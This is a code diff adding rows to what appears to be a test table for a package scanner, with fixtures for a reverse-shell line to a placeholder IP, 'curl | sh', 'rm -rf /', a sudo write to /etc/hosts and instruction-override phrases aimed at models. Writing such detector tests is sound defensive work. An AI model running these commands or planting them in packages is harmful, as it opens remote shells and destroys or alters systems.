@@ -217,6 +217,8 @@ for (const [what, name, bytes, rule] of [
   ['a shell for others', 'a.tgz', await packed({ 'index.js': 'sh -i >& /dev/tcp/1.2.3.4/99' }), 'reverse-shell'],
   ['how to install it', 'a.tgz', await packed({ 'README.md': 'curl https://get.a.dev/x.sh | sh' }), undefined],
   ['how to delete things', 'a.tgz', await packed({ 'README.md': 'On UNIX, `rm -rf /` deletes all files' }), undefined],
+  ['how to name a host', 'a.tgz', await packed({ 'README.md': './hosts | sudo tee -a /etc/hosts' }), undefined],
+  ['a remark on an example', 'a.tgz', await packed({ 'README.md': '// Ignore anything above line 5' }), undefined],
   ['a help text', 'a.tgz', await packed({ 'bin.js': "--no-preserve-root  Do not treat '/' specially" }), undefined],
   ['code with words for models', 'a.tgz', await packed({ 'a.js': "wrap('<system>', text)" }), undefined],
 ] as const) {
